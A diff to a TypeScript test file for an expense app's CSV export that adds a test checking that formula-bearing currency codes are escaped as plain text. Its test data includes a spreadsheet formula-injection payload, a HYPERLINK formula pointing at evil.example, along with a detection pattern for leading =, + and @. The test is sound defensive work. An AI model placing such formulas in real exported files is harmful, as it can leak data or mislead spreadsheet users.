@@ -1,5 +1,6 @@
 import { execFileSync } from 'node:child_process';
-import { readdirSync, readFileSync, writeFileSync } from 'node:fs';
+import { mkdtempSync, readdirSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
+import { tmpdir } from 'node:os';
 import { join } from 'node:path';
 import { signal } from '@angular/core';
 import { TestBed } from '@angular/core/testing';
@@ -111,7 +112,12 @@ function fixtureJourney() {
   };
 }
 
-function setUp(locale: 'en-US' | 'de-DE', native = false, conversionToLocalTZ = true) {
+function setUp(
+  locale: 'en-US' | 'de-DE',
+  native = false,
+  conversionToLocalTZ = true,
+  homeCode = 'EUR',
+) {
   const journey = fixtureJourney();
   const { platform, providers } = createTestPlatform();
   platform.device.native = native;
@@ -134,7 +140,7 @@ function setUp(locale: 'en-US' | 'de-DE', native = false, conversionToLocalTZ = 
       {
         provide: CurrencyExchangeRateProvider,
         useValue: {
-          homeCurrency: () => ({ code: 'EUR', rate: 1 }),
+          homeCurrency: () => ({ code: homeCode, rate: 1 }),
           transactionHomeValue: (t: Transaction) =>
             t.amount.currencyCode === 'USD' ? t.amount.value * 0.92 : t.amount.value,
         },
@@ -235,6 +241,49 @@ describe('CSV export', () => {
       expect([crInCell, lfInCell]).toEqual([true, false]);
       // One line per row: a reader that splits at line feeds sees the same rows.
       expect(readFileSync(join(GOLDEN, file), 'utf8').split('\n').length).toBe(count);
+    }
+  });
+
+  it('a currency code that holds a formula, as the amount or the home currency, reads back as plain text', async () => {
+    const codes = ['+HYPERLINK("http://evil.example/?x","Click")', '=1+2'];
+    const cases: { locale: 'en-US' | 'de-DE'; code: string; home: boolean; summary: boolean }[] =
+      [];
+    for (const locale of ['en-US', 'de-DE'] as const)
+      for (const code of codes)
+        for (const home of [false, true])
+          for (const summary of [true, false]) cases.push({ locale, code, home, summary });
+    const dir = mkdtempSync(join(tmpdir(), 'csv-formula-'));
+    const paths: string[] = [];
+    for (const [i, c] of cases.entries()) {
+      const { platform, csv, journey } = setUp(c.locale, false, true, c.home ? c.code : 'EUR');
+      // A refund from another phone: a negative amount whose code Intl refuses.
+      const refund = journey.transactions.find((t) => t.uid === 't-transfer')!;
+      refund.amount = { value: -5, currencyCode: c.home ? 'EUR' : c.code } as Transaction['amount'];
+      await (c.summary ? csv.downloadOneExpensePerRow : csv.downloadExpensesDetailed).call(
+        csv,
+        currentMonth(),
+      );
+      paths.push(join(dir, `${i}.csv`));
+      writeFileSync(paths[i], (await downloaded(platform)).text);
+      TestBed.resetTestingModule();
+    }
+    const script = [
+      'import csv, sys, json',
+      "print(json.dumps([list(csv.reader(open(p, newline='', encoding='utf-8'))) for p in sys.argv[1:]]))",
+    ].join('\n');
+    const files: string[][][] = JSON.parse(
+      execFileSync('python3', ['-c', script, ...paths], { encoding: 'utf8' }),
+    );
+    rmSync(dir, { recursive: true });
+    for (const [i, c] of cases.entries()) {
+      const [header, ...rows] = files[i];
+      const column = header.indexOf(TEXTS[c.locale].get(c.home ? 'pdf.homeAmount' : 'pdf.amount')!);
+      const refund = rows.find((r) => r.includes('Pizza refund'))!;
+      const number = c.locale === 'en-US' ? '-5.00' : '-5,00';
+      expect(refund[column], JSON.stringify(c)).toBe(`'${number} ${c.code}`);
+      // Honest cells keep their form; no cell starts as the hostile codes do.
+      expect(rows.flat().filter((cell) => /^[=+@]/.test(cell))).toEqual([]);
+      expect(rows.every((r) => r.length === header.length)).toBe(true);
     }
   });
 
